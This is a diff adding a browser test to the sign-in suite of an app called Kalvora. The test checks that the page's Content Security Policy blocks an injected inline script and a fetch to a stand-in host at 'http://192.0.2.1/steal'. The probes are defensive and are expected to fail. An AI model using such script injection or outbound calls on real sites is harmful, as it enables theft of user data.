@@ -42,6 +42,26 @@ async function storedSession(page: Page): Promise<(string | null)[]> {
 }
 
 describe('signing in and out in the browser', () => {
+  it('runs under a policy that refuses a script injected into the page and calls to other origins', async () => {
+    const { page, cspViolations } = e2e();
+    await userField(page).waitFor();
+    const ran = await page.evaluate(() => {
+      const script = document.createElement('script');
+      script.textContent = 'window.__injected = true';
+      document.body.appendChild(script);
+      return (window as unknown as { __injected?: boolean }).__injected === true;
+    });
+    expect(ran).toBe(false);
+    const sent = await page.evaluate(() => fetch('http://192.0.2.1/steal').then(() => true, () => false));
+    expect(sent).toBe(false);
+    await page.waitForFunction(() => true, undefined, { timeout: 1000 });
+    for (let waited = 0; cspViolations.length < 2 && waited < 50; waited += 1) await page.waitForTimeout(20);
+    expect(cspViolations.some((text) => text.startsWith('script-src'))).toBe(true);
+    expect(cspViolations.some((text) => text.startsWith('connect-src'))).toBe(true);
+    // provoked on purpose: not a fault of the app
+    cspViolations.splice(0);
+  });
+
   it('draws the login screen: the accent title, the texts, and a centred box at most 400 wide', async () => {
     const { page } = e2e();
     const title = page.getByText('🌡️ Kalvora', { exact: true });
